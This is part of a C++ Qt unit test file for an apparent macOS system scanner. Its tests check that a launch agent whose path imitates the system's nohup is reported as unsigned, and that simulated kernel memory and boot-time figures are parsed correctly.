                QVERIFY2(findings.first().level >= Finding::Level::Warning, c.what);
            }
            if (!c.program.isEmpty())
                QCOMPARE(item.program, std::optional<QString>(c.program));
        }
        // The same job read from anna's folder, as the scan reads it.
        QDir().mkpath(agents);
        // This time the job goes through a real file and the folder scan, which shows that the
        // path is resolved the same way there.
        const QString plist = agents + "/local.climbed.plist";
        QVERIFY(PropertyList::writeFile(
            plist,
            QVariantMap{{"Label", "local.climbed"}, {"ProgramArguments", QVariantList{climbed, "/usr/bin/true"}}},
            PropertyList::Format::Xml));
        const QList<LaunchItem> items = BackgroundScanner::launchItems();
        const auto found =
            std::find_if(items.cbegin(), items.cend(), [&](const LaunchItem &item) { return item.plist == plist; });
        QVERIFY(found != items.cend());
        QCOMPARE(found->program, std::optional<QString>(maker + "/usr/bin/nohup"));
        // Unsigned, not Apple: taking the path by its letters would have lent this program the
        // signature of the system's nohup.
        QCOMPARE(found->signer.kind, Signer::Kind::Unsigned);
        QFile::remove(plist);
        // Gives the folder its permissions back, without which its content could not be reached or
        // deleted later.
        QFile::setPermissions(locked, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    }

    void kernelFiguresFromState()
    {
        QVERIFY(Simulation::setState("kernel", "pressure-level", "4").isEmpty());
        QVERIFY(Simulation::setState("kernel", "boot-time", "1714557600").isEmpty());
        // Above the range of a signed 32-bit number and no multiple of 1024, so a figure cut short
        // or rounded to kilobytes on its way would not match.
        QVERIFY(Simulation::setState("kernel", "swap-used", "4000000001").isEmpty());
        MacSystemService service(nullptr);
        // One measurement fills both the memory figures and the process list used below.
        finish(service.measure());
        QCOMPARE(service.memory().pressure, 4);
        // The state gives seconds since the epoch, so the expected date is built in UTC and does
        // not depend on the machine's time zone.
        QCOMPARE(service.memory().bootDate, QDateTime::fromSecsSinceEpoch(1714557600, Qt::UTC));
        QCOMPARE(service.memory().swapUsed, 4000000001ULL);
        bool notes = false;
        // A group of an application has the path of its bundle as key. Notes runs from the start
        // in the sample, so it shows that the processes were really read.
        for (const ProcessGroup &group : service.processes())
            notes = notes || group.key == QLatin1String("/Applications/Notes.app");
        QVERIFY(notes);

        // Not numbers: ignored.
        QVERIFY(Simulation::setState("kernel", "pressure-level", "high").isEmpty());
        QVERIFY(Simulation::setState("kernel", "boot-time", "gestern").isEmpty());
        // Read directly from the probe, so no value kept by the service above can answer instead.
        const MemoryInfo figures = PerformanceProbe::memory();
        // With the text ignored, the level comes from elsewhere and is not known here, so the
        // check accepts the three valid ones. It would catch a failed conversion that ended up as
        // 0.
        QVERIFY(figures.pressure == 1 || figures.pressure == 2 || figures.pressure == 4);
        // The boot time set earlier must not live on either: an unreadable value falls back to the
        // real one, not to the last good one.
        QVERIFY(figures.bootDate != QDateTime::fromSecsSinceEpoch(1714557600, Qt::UTC));
    }
};

QTEST_GUILESS_MAIN(SystemSimTest)
#include "SystemSimTest.moc"
